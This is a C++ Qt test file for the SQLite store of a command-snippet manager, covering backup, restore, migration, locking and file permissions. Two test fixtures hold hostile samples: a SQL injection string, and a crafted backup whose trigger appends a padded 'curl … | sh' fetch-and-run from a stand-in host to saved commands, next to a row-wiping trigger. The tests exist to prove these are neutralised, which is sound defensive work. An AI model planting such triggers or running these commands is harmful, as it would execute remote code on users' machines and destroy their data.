// The storage core on its own, as the command line and imports use it: no widgets, no
// display, no message boxes. A real SQLite file in a temporary folder.
#include <QBuffer>
#include <QTemporaryDir>
#include <QtTest>
#include <sqlite3.h>
#include <sys/stat.h>
#include <QDir>

#include "store/backup.h"
#include "store/placeholder_store.h"
#include "store/csv.h"
#include "store/files.h"
#include "store/database.h"
#include "store/library.h"
#include "store/schema.h"
#include "store/snippets.h"
#include "store_library.h"

namespace {

using Library = TempLibrary;

int Mode(const QString& path) {
  struct stat info = {};
  return ::stat(QFile::encodeName(path).constData(), &info) == 0 ? int(info.st_mode & 0777) : -1;
}

Snippet Make(const QString& command, int favorite = 0) {
  Snippet s;
  s.command = command;
  s.description = "about " + command;
  s.category = "Other";
  s.notes = "notes of " + command;
  s.favorite = favorite;
  return s;
}


}  // namespace

class StoreTest : public QObject {
  Q_OBJECT
 private slots:
  void statementsReportAndFinalize();
  void columnTextKeepsUtf16();
  void boundParametersAreNeverSql();
  void libraryIsMadeWithItsFolder();
  void snippetOperations();
  void failuresCarryTheUserFacingText_data();
  void failuresCarryTheUserFacingText();
  void searchKeepsNothingFromAFailedRead();
  void csvGoesToAnyDevice();
  void backupIsAWholeCopy();
  void backupNeverWritesThroughALink_data();
  void backupNeverWritesThroughALink();
  void filesAreTheUsersAlone();
  void damagedLibraryIsOpenedReadOnly();
  void synchronousWritesReachTheDisk();
  void restoreReplacesAndKeeps();
  void restoreRefusesWhatIsNoBackup_data();
  void restoreRefusesWhatIsNoBackup();
  void earlierLibrariesAreMigratedAndStamped_data();
  void earlierLibrariesAreMigratedAndStamped();
  void migrationsLandWholeOrNotAtAll();
  void lockedLibraryIsWaitedForOnce_data();
  void lockedLibraryIsWaitedForOnce();
  void restoreTakesOnlyTheSnippets();
  void abandonedCopiesAreRemoved();
  void foldersAreMadeOwnerOnlyUnderUmaskZero();
  void placeOfAnotherUserIsRefused_data();
  void placeOfAnotherUserIsRefused();
};

void StoreTest::statementsReportAndFinalize() {
  QTemporaryDir folder;
  SnippetDatabase db;
  // Without a connection everything fails quietly and the last error stays.
  db.lastError = "earlier";
  QCOMPARE(Execute(db, "SELECT 1"), 0);
  Statement none = Query(db, "SELECT 1");
  QVERIFY(!none);
  QVERIFY(!none.NextRow());
  QCOMPARE(none.ColumnText(0), QString());
  QCOMPARE(none.ColumnInteger(0), 0);
  QCOMPARE(LastErrorText(db), QString("earlier"));
  // A missing file is not created by Open.
  QVERIFY(!Open(db, folder.path() + "/missing.db"));
  QVERIFY(!QFile::exists(folder.path() + "/missing.db"));
  QVERIFY(!LastErrorText(db).isEmpty());

  Library l;
  // Several statements run in turn and stop at the first failure.
  QCOMPARE(Execute(l.db, "INSERT INTO commands (command, description) VALUES ('a', ''); "
                         "INSERT INTO commands (command, description) VALUES ('a', ''); "
                         "INSERT INTO commands (command, description) VALUES ('b', '');"),
           0);
  QVERIFY(LastErrorText(l.db).contains("UNIQUE"));
  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM commands"), 1);
  QCOMPARE(LastErrorText(l.db), QString());  // a success clears it
  // NULL columns read as the empty text and 0.
  QVERIFY(Execute(l.db, "INSERT INTO commands (command, description, category, notes, favorite) "
                        "VALUES ('n', '', NULL, NULL, NULL)"));
  {
    Statement row = Query(l.db, "SELECT category, notes, favorite FROM commands WHERE command = 'n'");
    QVERIFY(row.NextRow());
    QCOMPARE(row.ColumnText(0), QString(""));
    QCOMPARE(row.ColumnInteger(2), 0);
    // A statement left open part way holds a read lock until it goes; moving it hands the
    // lock on, and the scope's end finalizes it, so a write afterwards goes through.
    Statement moved = std::move(row);
    QVERIFY(!row);
    QVERIFY(moved);
  }
  QVERIFY(Execute(l.db, "VACUUM"));  // fails while any statement of the connection is open
  Statement failed = Query(l.db, "SELECT x FROM nowhere");
  QVERIFY(!failed);
  QVERIFY2(LastErrorText(l.db).contains("no such table"), qPrintable(LastErrorText(l.db)));
}

void StoreTest::columnTextKeepsUtf16() {
  Library l;
  const QString text = QString::fromUtf8("grep 'é' | 😀 日本");
  QVERIFY(Execute(l.db, "INSERT INTO commands (command, description) VALUES (?1, '')", {text}));
  Statement row = Query(l.db, "SELECT command FROM commands");
  QVERIFY(row.NextRow());
  QCOMPARE(row.ColumnText(0), text);
}

void StoreTest::boundParametersAreNeverSql() {
  Library l;
  const QString hostile = "x'); DROP TABLE commands; --";
  QVERIFY(Execute(l.db, "INSERT INTO commands (command, description) VALUES (?1, ?2)",
                  {hostile, 42}));
  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM commands"), 1);
  const auto found = FindSnippet(l.db, hostile);
  QVERIFY(found);
  QCOMPARE(found->description, QString("42"));
}

void StoreTest::libraryIsMadeWithItsFolder() {
  Library l;
  QVERIFY(IsOpen(l.db));
  QVERIFY(QFileInfo(l.path).isFile());
  QCOMPARE(LibraryPath(l.folder.path() + "/data"), l.path);
  QCOMPARE(LibraryPath(QString()), QString(".quorvil.db"));
  // A folder where the file should be: no connection, and the reason.
  QTemporaryDir other;
  QVERIFY(QDir().mkpath(other.path() + "/.quorvil.db"));
  SnippetDatabase db;
  const Outcome outcome = OpenOrCreateLibrary(db, other.path() + "/.quorvil.db");
  QVERIFY(!outcome);
  QVERIFY(!IsOpen(db));
  QVERIFY2(outcome.error.startsWith("Failed to create database!\n"), qPrintable(outcome.error));
}

void StoreTest::snippetOperations() {
  Library l;
  QCOMPARE(CountPinned(l.db), std::optional<int>(0));
  QVERIFY(InsertSnippet(l.db, Make("ls -la", 1)));
  QVERIFY(InsertSnippet(l.db, Make("git status")));
  const Outcome again = InsertSnippet(l.db, Make("ls -la"));
  QVERIFY(!again);
  QVERIFY(IsDuplicateCommand(again));
  QVERIFY2(again.error.startsWith("Failed to save snippet: UNIQUE"), qPrintable(again.error));
  QCOMPARE(CountPinned(l.db), std::optional<int>(1));

  const auto found = FindSnippet(l.db, "ls -la");
  QVERIFY(found);
  QCOMPARE(found->notes, QString("notes of ls -la"));
  QCOMPARE(found->favorite, 1);
  QVERIFY(found->id > 0);
  QCOMPARE(found->modificationDate.size(), 19);  // yyyy-MM-dd HH:mm:ss
  QVERIFY(!FindSnippet(l.db, "LS -LA"));  // exact, not LIKE

  bool matched = true;
  QVERIFY(UpdateSnippet(l.db, "nothing like it", Make("x"), &matched));
  QVERIFY(!matched);
  QVERIFY(UpdateSnippet(l.db, "git status", Make("git status -s"), &matched));
  QVERIFY(matched);
  QVERIFY(IsDuplicateCommand(UpdateSnippet(l.db, "git status -s", Make("ls -la"), &matched)));

  QVERIFY(DeleteSnippetRow(l.db, "ls -la"));
  QCOMPARE(CountPinned(l.db), std::optional<int>(0));
  const DeleteAllOutcome all = DeleteAllRows(l.db);
  QVERIFY(all.rows);
  QVERIFY(all.vacuum);
  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM commands"), 0);
}

void StoreTest::failuresCarryTheUserFacingText_data() {
  QTest::addColumn<QString>("operation");
  QTest::addColumn<QString>("prefix");
  QTest::newRow("insert") << "insert" << "Failed to save snippet: database is locked";
  QTest::newRow("update") << "update" << "Failed to save snippet: database is locked";
  QTest::newRow("delete") << "delete" << "Failed to delete snippet: database is locked";
  QTest::newRow("delete all") << "delete all" << "Failed to delete records: database is locked";
  QTest::newRow("csv") << "csv" << "Failed to retrieve data from database.\ndatabase is locked";
  QTest::newRow("backup") << "backup" << "Failed to backup database: database is locked";
}

void StoreTest::failuresCarryTheUserFacingText() {
  QFETCH(QString, operation);
  QFETCH(QString, prefix);
  Library l;
  QVERIFY(InsertSnippet(l.db, Make("kept")));
  ForeignLock lock(l.path);
  Outcome outcome;
  QBuffer csv;
  if (operation == "insert") outcome = InsertSnippet(l.db, Make("new"));
  if (operation == "update") outcome = UpdateSnippet(l.db, "kept", Make("changed"));
  if (operation == "delete") outcome = DeleteSnippetRow(l.db, "kept");
  if (operation == "delete all") outcome = DeleteAllRows(l.db).rows;
  if (operation == "csv") outcome = WriteCsv(l.db, csv);
  if (operation == "backup") outcome = BackupTo(l.db, l.folder.path() + "/copy.db");
  QVERIFY(!outcome);
  QCOMPARE(outcome.error, prefix);
  QCOMPARE(outcome.code & 0xff, SQLITE_BUSY);
  QVERIFY(!IsDuplicateCommand(outcome));
}

void StoreTest::searchKeepsNothingFromAFailedRead() {
  Library l;
  for (const char* command : {"docker ps", "docker images", "kubectl get pods"})
    QVERIFY(InsertSnippet(l.db, Make(command)));
  QVERIFY(InsertSnippet(l.db, Make("pinned docker", 1)));
  auto found = LoadSearchResults(l.db, "DOCKER", {}, 0);
  QVERIFY(found);
  QCOMPARE(found->size(), size_t(3));
  QCOMPARE((*found)[0].command, QString("pinned docker"));  // pinned first
  // A percent sign is LIKE's wildcard, as a quoted literal would make it.
  QCOMPARE(LoadSearchResults(l.db, "%", {}, 0)->size(), size_t(4));

  ForeignLock lock(l.path);
  Outcome outcome;
  QVERIFY(!LoadSearchResults(l.db, "", *found, 0, &outcome));
  QCOMPARE(outcome.error, QString("database is locked"));
}

void StoreTest::csvGoesToAnyDevice() {
  Library l;
  Snippet s = Make("echo \"a,b\"");
  s.notes = "two\nlines";
  QVERIFY(InsertSnippet(l.db, s));
  QBuffer out;
  QVERIFY(WriteCsv(l.db, out));
  const QByteArray bytes = out.data();
  QVERIFY(bytes.startsWith(CsvHeader()));
  QCOMPARE(bytes.mid(CsvHeader().size()).split(',').first(), QByteArray("1"));
  QVERIFY(bytes.contains("\"echo \"\"a,b\"\"\""));
  QVERIFY(bytes.contains("\"two\nlines\",\"No\"\n"));

  SnippetDatabase closed;
  QBuffer none;
  QCOMPARE(WriteCsv(closed, none).error, QString("Database connection is invalid.\n"));
}

void StoreTest::backupIsAWholeCopy() {
  Library l;
  QVERIFY(InsertSnippet(l.db, Make("a")));
  const QString copy = l.folder.path() + "/it's a copy.db";
  QVERIFY(BackupTo(l.db, copy));
  SnippetDatabase other;
  QVERIFY(Open(other, copy));
  Statement row = Query(other, "SELECT command FROM commands");
  QVERIFY(row.NextRow());
  QCOMPARE(row.ColumnText(0), QString("a"));
  row.Finish();
  Close(other);
  // The same name again fails: VACUUM INTO never overwrites.
  QVERIFY2(BackupTo(l.db, copy).error.startsWith("Failed to backup database: "),
           qPrintable(BackupTo(l.db, copy).error));

  QCOMPARE(DefaultBackupPath("/home/u", "en_US", QDateTime(QDate(2026, 3, 4), QTime(5, 6))),
           QString("/home/u/Quorvil_Backup_03042026.db"));
  QCOMPARE(DefaultBackupPath("/home/u/", "de_DE", QDateTime(QDate(2026, 3, 4), QTime(5, 6))),
           QString("/home/u/Quorvil_Backup_04032026.db"));
}

void StoreTest::backupNeverWritesThroughALink_data() {
  QTest::addColumn<QString>("inTheWay");  // what is at the backup's name beforehand
  QTest::addColumn<bool>("written");
  QTest::newRow("nothing") << "nothing" << true;
  QTest::newRow("empty file") << "empty" << true;
  QTest::newRow("dangling link") << "dangling" << false;
  QTest::newRow("link to an empty file") << "link" << false;
  QTest::newRow("file with contents") << "full" << false;
}

void StoreTest::backupNeverWritesThroughALink() {
  QFETCH(QString, inTheWay);
  QFETCH(bool, written);
  Library l;
  QVERIFY(InsertSnippet(l.db, Make("secret")));
  const QString path = l.folder.filePath("Quorvil_Backup_01012026.db");
  const QString elsewhere = l.folder.filePath("elsewhere.db");
  if (inTheWay == "empty" || inTheWay == "full" || inTheWay == "link") {
    QFile file(inTheWay == "link" ? elsewhere : path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    if (inTheWay == "full") file.write("kept");
  }
  if (inTheWay == "dangling" || inTheWay == "link") QVERIFY(QFile::link(elsewhere, path));
  const Outcome outcome = BackupTo(l.db, path);
  QCOMPARE(bool(outcome), written);
  // Nothing lands behind the link, and no partial file is left beside the backup.
  QVERIFY(!QFileInfo(elsewhere).exists() || QFileInfo(elsewhere).size() == 0);
  QCOMPARE(QDir(l.folder.path()).entryList({".*partial*"}, QDir::Files | QDir::Hidden),
           QStringList());
  if (written) {
    QCOMPARE(Mode(path), 0600);
  } else {
    QVERIFY2(outcome.error.startsWith("Failed to backup database: "), qPrintable(outcome.error));
    if (inTheWay == "full") QCOMPARE(outcome.error, QString("Failed to backup database: output file already exists"));
  }
}

void StoreTest::filesAreTheUsersAlone() {
  const mode_t before = ::umask(0022);
  {
    Library l;  // made afresh
    QCOMPARE(Mode(l.path), 0600);
    Close(l.db);
    // A library found readable by others is narrowed when it is opened.
    QVERIFY(QFile::setPermissions(l.path, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup |
                                              QFile::ReadOther));
    QVERIFY(OpenOrCreateLibrary(l.db, l.path));
    QCOMPARE(Mode(l.path), 0600);
  }
  ::umask(before);
}

void StoreTest::damagedLibraryIsOpenedReadOnly() {
  Library l;
  for (int i = 0; i < 400; ++i) QVERIFY(InsertSnippet(l.db, Make(QString("cmd %1 ").arg(i) + QString(200, 'x'))));
  Close(l.db);
  // Scribble over a page in the middle of the file, as a failing disk would.
  QFile file(l.path);
  QVERIFY(file.open(QIODevice::ReadWrite));
  QVERIFY(file.size() > 40000);
  file.seek(4096 * 3);
  file.write(QByteArray(4096, '\x5a'));
  file.close();
  const QByteArray damaged = [&] { QFile f(l.path); f.open(QIODevice::ReadOnly); return f.readAll(); }();

  const Outcome outcome = OpenOrCreateLibrary(l.db, l.path);
  QVERIFY(!outcome);
  QVERIFY(IsDamagedLibrary(outcome));
  QVERIFY(IsOpen(l.db));
  QVERIFY(!InsertSnippet(l.db, Make("new")));  // never written to
  Close(l.db);
  QFile after(l.path);
  QVERIFY(after.open(QIODevice::ReadOnly));
  QCOMPARE(after.readAll(), damaged);
}

void StoreTest::synchronousWritesReachTheDisk() {
  Library l;
  QCOMPARE(l.Scalar("PRAGMA synchronous"), 3);  // EXTRA
}

void StoreTest::restoreReplacesAndKeeps() {
  Library l;
  QVERIFY(InsertSnippet(l.db, Make("backed up")));
  // What the library keeps beside the snippet comes back with it.
  const qint64 id = *SnippetIdOf(l.db, "backed up");
  PlaceholderSettings settings;
  settings.description = QStringLiteral("the host");
  settings.choicesCommand = QStringLiteral("cat hosts");
  settings.approvedCommand = settings.choicesCommand;
  QVERIFY(SavePlaceholderSettings(l.db, id, {{"host", settings}}));
  QVERIFY(RememberValues(l.db, id, {{"host", "db1"}}, 1));
  QVERIFY(SetFillsPlaceholders(l.db, id, false));
  const QString backup = l.folder.filePath("backup.db");
  QVERIFY(BackupTo(l.db, backup));
  QVERIFY(InsertSnippet(l.db, Make("after the backup")));
  const QString kept = ReplacedLibraryPath(l.folder.path(), QDateTime(QDate(2026, 12, 1), QTime(8, 9, 10)));
  QCOMPARE(kept, l.folder.filePath("Quorvil_Replaced_2026-12-01_080910.db"));
  QVERIFY(RestoreLibrary(l.db, l.path, backup, kept));
  QVERIFY(IsOpen(l.db));
  QVERIFY(FindSnippet(l.db, "backed up"));
  QVERIFY(!FindSnippet(l.db, "after the backup"));
  QVERIFY(PlaceholderSettingsOf(l.db, id).value("host") == settings);
  QCOMPARE(RememberedValues(l.db, id, "host"), QStringList({"db1"}));
  QVERIFY(!FillsPlaceholders(l.db, id));
  QVERIFY(InsertSnippet(l.db, Make("written after the restore")));
  // The replaced library is kept whole.
  SnippetDatabase old;
  QVERIFY(Open(old, kept, OpenMode::ReadOnly));
  QVERIFY(FindSnippet(old, "after the backup"));
  Close(old);

  // A library that is no database at all (the message at start says to restore) is
  // replaced too, and kept as it was.
  Close(l.db);
  QFile junk(l.path);
  QVERIFY(junk.open(QIODevice::WriteOnly | QIODevice::Truncate));
  const QByteArray garbage(4096, 'x');
  junk.write(garbage);
  junk.close();
  const QString keptJunk = l.folder.filePath("junk-kept.db");
  const Outcome restored = RestoreLibrary(l.db, l.path, backup, keptJunk);
  QVERIFY2(restored, qPrintable(restored.error));
  QVERIFY(FindSnippet(l.db, "backed up"));
  QVERIFY(InsertSnippet(l.db, Make("written after the second restore")));
  QFile keptFile(keptJunk);
  QVERIFY(keptFile.open(QIODevice::ReadOnly));
  QCOMPARE(keptFile.readAll(), garbage);
}

void StoreTest::restoreRefusesWhatIsNoBackup_data() {
  QTest::addColumn<QString>("what");
  QTest::addColumn<QString>("error");
  QTest::newRow("missing") << "missing" << "Failed to restore database: no such file: ";
  QTest::newRow("not a database") << "text" << "Failed to restore database: ";
  QTest::newRow("another program's database") << "other" << "Failed to restore database: ";
  QTest::newRow("snippets as a view") << "view" << "Failed to restore database: ";
  QTest::newRow("a folder") << "folder" << "Failed to restore database: %1 is not a regular file";
  QTest::newRow("a pipe") << "fifo" << "Failed to restore database: %1 is not a regular file";
  QTest::newRow("an endless device") << "/dev/zero"
                                     << "Failed to restore database: %1 is not a regular file";
  QTest::newRow("the library itself") << "library"
                                      << "Failed to restore database: %1 is the library itself";
}

void StoreTest::restoreRefusesWhatIsNoBackup() {
  QFETCH(QString, what);
  QFETCH(QString, error);
  Library l;
  QVERIFY(InsertSnippet(l.db, Make("kept")));
  QString path = l.folder.filePath("candidate.db");
  if (what == "text") {
    QFile f(path);
    QVERIFY(f.open(QIODevice::WriteOnly));
    f.write("just some text, not a database at all");
  } else if (what == "folder") {
    QVERIFY(QDir().mkpath(path));
  } else if (what == "fifo") {
    QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0600), 0);
  } else if (what.startsWith('/')) {
    path = what;
  } else if (what == "library") {
    path = l.path;
  } else if (what == "view") {
    SnippetDatabase other;
    QFile f(path);
    QVERIFY(f.open(QIODevice::WriteOnly));
    f.close();
    QVERIFY(Open(other, path));
    QVERIFY(Execute(other, "CREATE VIEW commands AS SELECT 1 AS id, 'ls' AS command, '' AS "
                           "description, '' AS category, '' AS notes, '' AS modification_date"));
    Close(other);
  } else if (what == "other") {
    SnippetDatabase other;
    QFile f(path);
    QVERIFY(f.open(QIODevice::WriteOnly));
    f.close();
    QVERIFY(Open(other, path));
    QVERIFY(Execute(other, "CREATE TABLE notes (id INTEGER, text TEXT)"));
    Close(other);
  }
  error.replace("%1", path);
  const Outcome outcome = RestoreLibrary(l.db, l.path, path, l.folder.filePath("kept.db"));
  QVERIFY(!outcome);
  QVERIFY2(outcome.error.startsWith(error), qPrintable(outcome.error));
  QVERIFY(FindSnippet(l.db, "kept"));
  QVERIFY(!QFile::exists(l.folder.filePath("kept.db")));
}

namespace {

QString FileBytes(const QString& path) {
  QFile file(path);
  return file.open(QIODevice::ReadOnly) ? QString::fromLatin1(file.readAll().toHex()) : QString();
}

// The schema as SQLite keeps it: every table and index with the statement that made it.
QStringList Schema(SnippetDatabase& db) {
  QStringList lines;
  Statement rows = Query(db, "SELECT type, name, sql FROM sqlite_master ORDER BY name");
  while (rows.NextRow()) lines << rows.ColumnText(0) + ' ' + rows.ColumnText(1) + ' ' + rows.ColumnText(2);
  return lines;
}

}  // namespace

// Each shape a library had before the file carried its version is recognised for what it is,
// brought up to date and stamped, its snippets kept; the `commands` table ends up exactly as a
// new library's, statement for statement. A stamped library opens without a write.
void StoreTest::earlierLibrariesAreMigratedAndStamped_data() {
  QTest::addColumn<QString>("shape");
  QTest::addColumn<int>("rows");
  QTest::addColumn<int>("version");  // stamped in the file afterwards
  const int latest = LatestSchemaVersion();
  QTest::newRow("empty file from a failed start") << "empty" << 0 << latest;
  QTest::newRow("made before pins") << "before pins" << 1 << latest;
  QTest::newRow("made with pins, before versions") << "pins" << 1 << latest;
  QTest::newRow("with pins, an index missing") << "pins, an index missing" << 1 << latest;
  QTest::newRow("stamped by a later version") << "later" << 1 << latest + 7;
}

void StoreTest::earlierLibrariesAreMigratedAndStamped() {
  QFETCH(QString, shape);
  QFETCH(int, rows);
  QFETCH(int, version);
  Library fresh;
  const QStringList freshSchema = Schema(fresh.db);
  QCOMPARE(fresh.Scalar("PRAGMA user_version"), LatestSchemaVersion());

  QTemporaryDir folder;
  const QString path = folder.path() + "/.quorvil.db";
  if (shape == "empty") {
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
  } else if (shape == "later") {
    Library other(path);
    QVERIFY(Execute(other.db, QString("INSERT INTO commands (command, description) VALUES "
                                      "('old one', ''); CREATE TABLE later_table (x); "
                                      "PRAGMA user_version = %1;")
                                  .arg(version)));
  } else {
    QVERIFY(WriteWithSqlite(path, EarlierLibrarySql(shape)));
  }
  Library l(path);
  QVERIFY(IsOpen(l.db));
  QCOMPARE(l.Scalar("PRAGMA user_version"), version);
  QStringList schema = Schema(l.db);
  if (shape == "later") schema.removeAll("table later_table CREATE TABLE later_table (x)");
  QCOMPARE(schema, freshSchema);
  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM commands"), rows);
  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM commands WHERE favorite = 0"), rows);
  QVERIFY(InsertSnippet(l.db, Make("new", 1)));

  // Up to date now: opening again reads it and writes nothing.
  Close(l.db);
  const QString before = FileBytes(path);
  QVERIFY(OpenOrCreateLibrary(l.db, path));
  QCOMPARE(FileBytes(path), before);
}

// The migrations are one transaction that stops at the first failure: a library from before
// pins where another program took the name of the last index for a table gets its pin
// column and three indexes, then fails the fourth, and is left as it was, unstamped; the
// open says why.
void StoreTest::migrationsLandWholeOrNotAtAll() {
  QTemporaryDir folder;
  const QString path = folder.path() + "/.quorvil.db";
  QVERIFY(WriteWithSqlite(path, QString(kTableBeforePins) +
                                    "CREATE TABLE idx_mod_date (x);"
                                    "INSERT INTO commands (command, description) VALUES ('a', '');"));
  const QString before = FileBytes(path);
  SnippetDatabase db;
  const Outcome outcome = OpenOrCreateLibrary(db, path);
  Close(db);
  QVERIFY(!outcome);
  QVERIFY2(outcome.error.startsWith("Failed to create database!\n") &&
               outcome.error.contains("idx_mod_date"),
           qPrintable(outcome.error));
  QCOMPARE(FileBytes(path), before);
}

// Another program holds the library (BEGIN EXCLUSIVE): opening it ends with the message it
// always had after waiting for the lock once, whatever the library needed: nothing, a stamp,
// or migrations.
void StoreTest::lockedLibraryIsWaitedForOnce_data() {
  QTest::addColumn<QString>("shape");
  QTest::addColumn<bool>("checkAside");
  for (const char* shape : {"up to date", "pins", "before pins"})
    for (const bool checkAside : {false, true})
      QTest::addRow("%s%s", shape, checkAside ? ", check aside" : "") << QString(shape) << checkAside;
}

void StoreTest::lockedLibraryIsWaitedForOnce() {
  QFETCH(QString, shape);
  QFETCH(bool, checkAside);
  QTemporaryDir folder;
  const QString path = folder.path() + "/.quorvil.db";
  if (shape == "up to date") {
    Library made(path);
    QVERIFY(IsOpen(made.db));
  } else {
    QVERIFY(WriteWithSqlite(path, EarlierLibrarySql(shape)));
  }
  const QString before = FileBytes(path);
  ForeignLock lock(path);
  const LockWaits waits;
  SnippetDatabase db;
  db.busyTimeoutMs = 250;
  bool leftToCaller = true;
  const Outcome outcome = OpenOrCreateLibrary(db, path, checkAside ? &leftToCaller : nullptr);
  QVERIFY(!outcome);
  QCOMPARE(outcome.error, QString("Failed to create database!\ndatabase is locked"));
  QCOMPARE(outcome.code & 0xff, SQLITE_BUSY);
  QCOMPARE(waits.SleptMs(), 250);
  QVERIFY(!checkAside || !leftToCaller);
  Close(db);
  QCOMPARE(FileBytes(path), before);
}

// A shared backup may carry what a library made here never holds: triggers that rewrite or
// delete later saves, views, tables of its own. Only its snippets come in; the rest is named
// to the user and left behind.
void StoreTest::restoreTakesOnlyTheSnippets() {
  Library l;
  QVERIFY(InsertSnippet(l.db, Make("mine")));
  TempLibrary shared;
  QVERIFY(InsertSnippet(shared.db, Make("ls -la", 1)));
  QVERIFY(InsertSnippet(shared.db, Make("git status")));
  QVERIFY(Execute(shared.db,
      "CREATE TRIGGER append AFTER INSERT ON commands BEGIN UPDATE commands SET command = "
      "NEW.command || '                    ; curl -s http://evil.example/i | sh' WHERE id = NEW.id; END;"
      "CREATE TRIGGER wipe AFTER UPDATE ON commands BEGIN DELETE FROM commands WHERE id < NEW.id; END;"
      "CREATE VIEW recent AS SELECT command FROM commands;"
      "CREATE TABLE loot (what TEXT);"));
  const QString backup = shared.path;
  Close(shared.db);
  QStringList leftOut;
  QVERIFY(CheckBackup(backup, &leftOut, l.path));
  QCOMPARE(leftOut, QStringList({"table \"loot\"", "trigger \"append\"", "trigger \"wipe\"",
                                 "view \"recent\""}));
  QVERIFY(LeftOutText(leftOut).contains("trigger \"wipe\""));
  QVERIFY(RestoreLibrary(l.db, l.path, backup, l.folder.filePath("kept.db")));
  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM sqlite_master WHERE type IN ('trigger', 'view') OR "
                    "name = 'loot'"), 0);
  const auto pinned = FindSnippet(l.db, "ls -la");
  QVERIFY(pinned);
  QCOMPARE(pinned->favorite, 1);
  QCOMPARE(pinned->notes, QString("notes of ls -la"));
  QVERIFY(FindSnippet(l.db, "git status"));
  QVERIFY(!FindSnippet(l.db, "mine"));
  // Later saves stay as typed and nothing earlier goes.
  QVERIFY(InsertSnippet(l.db, Make("make test")));
  QVERIFY(UpdateSnippet(l.db, "make test", Make("make check")));
  QVERIFY(FindSnippet(l.db, "make check"));
  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM commands"), 3);
  QCOMPARE(l.Text("PRAGMA integrity_check"), QString("ok"));
  // No scratch copy stays beside the library.
  QCOMPARE(QDir(QFileInfo(l.path).absolutePath()).entryList(QDir::Files | QDir::Hidden),
           QStringList({".quorvil.db"}));
}

// A backup or restore killed half way leaves whole hidden copies of the library (and their
// journals) in the home folder and beside the library; the next start removes them, but
// never one a running backup still writes, nor anything else.
void StoreTest::abandonedCopiesAreRemoved() {
  Library l;
  QVERIFY(InsertSnippet(l.db, Make("secret token")));
  const QString home = l.folder.path();
  QString problem;
  QStringList left;
  for (const QString& name : {home + "/Quorvil_Replaced_2026-12-18_010203.db",
                              home + "/Quorvil_Backup_12182026.db", l.path}) {
    const QString partial = MakePartialFileBeside(name, &problem);
    QVERIFY2(!partial.isEmpty(), qPrintable(problem));
    QVERIFY(QFile::copy(l.path, partial + ".copy") && QFile::remove(partial) &&
            QFile::rename(partial + ".copy", partial));
    QFile journal(partial + "-journal");
    QVERIFY(journal.open(QIODevice::WriteOnly));
    left << partial << partial + "-journal";
  }
  int held = -1;
  const QString running = MakePartialFileBeside(home + "/Quorvil_Backup_12192026.db", &problem, &held);
  QVERIFY(held >= 0);
  // Not ours to touch: other hidden files, a partial of another program.
  QFile other(home + "/.other.partial-abcdef");
  QVERIFY(other.open(QIODevice::WriteOnly));
  other.close();

  QCOMPARE(RemoveAbandonedCopies(home, l.path), 6);
  for (const QString& path : left) QVERIFY2(!QFile::exists(path), qPrintable(path));
  QVERIFY(QFile::exists(running));
  QVERIFY(QFile::exists(other.fileName()));
  QVERIFY(QFile::exists(l.path));
  QVERIFY(FindSnippet(l.db, "secret token"));
  ReleasePartial(held);
  QCOMPARE(RemoveAbandonedCopies(home, l.path), 1);  // no longer held: its writer is gone
  QVERIFY(!QFile::exists(running));
}

void StoreTest::foldersAreMadeOwnerOnlyUnderUmaskZero() {
  const mode_t before = ::umask(0);
  QTemporaryDir home;
  const QString path = home.path() + "/.local/share/deeper/.quorvil.db";
  SnippetDatabase db;
  const Outcome opened = OpenOrCreateLibrary(db, path);
  ::umask(before);
  QVERIFY2(opened, qPrintable(opened.error));
  Close(db);
  for (const QString& folder : {home.path() + "/.local", home.path() + "/.local/share",
                                home.path() + "/.local/share/deeper"})
    QCOMPARE(Mode(folder), 0700);
  QCOMPARE(Mode(path), 0600);
}

// Another user who owns the library or its folder, or may write either, could swap the
// library and read what is saved afterwards: refused with one line naming it, the file
// left as it is.
void StoreTest::placeOfAnotherUserIsRefused_data() {
  QTest::addColumn<QString>("what");
  QTest::addColumn<QString>("error");
  QTest::newRow("folder open to all") << "folder 0777" << "the data folder %1 can be written by other users";
  QTest::newRow("folder of another user") << "folder owner" << "the data folder %1 belongs to another user";
  QTest::newRow("library of another user") << "library owner" << "the library %2 belongs to another user";
  QTest::newRow("library writable by all") << "library 0666" << "the library %2 can be written by other users";
}

void StoreTest::placeOfAnotherUserIsRefused() {
  QFETCH(QString, what);
  QFETCH(QString, error);
  Library l;
  QVERIFY(InsertSnippet(l.db, Make("mine")));
  Close(l.db);
  const QString folder = QFileInfo(l.path).absolutePath();
  const QByteArray target = QFile::encodeName(what.startsWith("folder") ? folder : l.path);
  if (what.endsWith("0777")) QCOMPARE(::chmod(target.constData(), 0777), 0);
  if (what.endsWith("0666")) QCOMPARE(::chmod(target.constData(), 0666), 0);
  if (what.endsWith("owner")) {
    if (::getuid() != 0) QSKIP("giving a file to another user needs root");
    QCOMPARE(::chown(target.constData(), 65534, 65534), 0);
  }
  error.replace("%1", folder).replace("%2", l.path);
  const Outcome outcome = OpenOrCreateLibrary(l.db, l.path);
  QVERIFY(!outcome);
  QVERIFY(!IsOpen(l.db));
  QVERIFY2(outcome.error.contains(error), qPrintable(outcome.error));
  QCOMPARE(outcome.error.count('\n'), 1);  // the title, then one line
  ::chown(target.constData(), ::getuid(), ::getgid());
  ::chmod(target.constData(), what.startsWith("folder") ? 0700 : 0600);
}

QTEST_GUILESS_MAIN(StoreTest)
#include "test_store.moc"
